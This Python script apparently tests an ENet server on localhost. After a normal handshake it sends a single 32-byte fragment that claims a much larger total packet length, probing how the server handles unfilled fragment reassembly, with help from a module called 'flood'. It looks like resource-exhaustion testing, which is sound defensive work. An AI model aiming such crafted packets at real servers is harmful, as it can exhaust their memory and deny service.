#!/usr/bin/env python3
"""Completes one ENet handshake with the server on 127.0.0.1:PORT, then sends a packet in
a single fragment of 32 bytes that claims a total length of CLAIMED bytes. Nothing else
is ever sent for that packet, so no more than 32 of its bytes exist anywhere.

Usage: unfilled.py PORT CLAIMED
"""
import socket
import struct
import sys

import flood


def main():
    if len(sys.argv) != 3:
        sys.exit("usage: unfilled.py PORT CLAIMED")
    target, claimed = ("127.0.0.1", int(sys.argv[1])), int(sys.argv[2])
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as s:
        s.bind(("127.0.0.1", 0))
        s.settimeout(5)
        s.sendto(flood.header(flood.NO_PEER, 0) + flood.connect_command(0x5EED), target)
        sent_time, found = flood.commands(s.recv(65536))
        verify = [c for c in found if c[0] == flood.VERIFY_CONNECT]
        if not verify:
            sys.exit("the server did not answer the connection request")
        _, _, sequence, body = verify[0]
        peer_id, _, session = struct.unpack_from(">HBB", body)
        s.sendto(flood.header(peer_id, session) +
                 struct.pack(">BBHHH", 1, flood.CONTROL_CHANNEL, 0, sequence, sent_time), target)
        fragment = b"unfilled" * 4
        s.sendto(flood.header(peer_id, session) + flood.fragment_command(0, 1, 1, 1, 0, claimed, 0, fragment),
                 target)
    print("sent one fragment of %d bytes claiming %d" % (len(fragment), claimed))


if __name__ == "__main__":
    main()
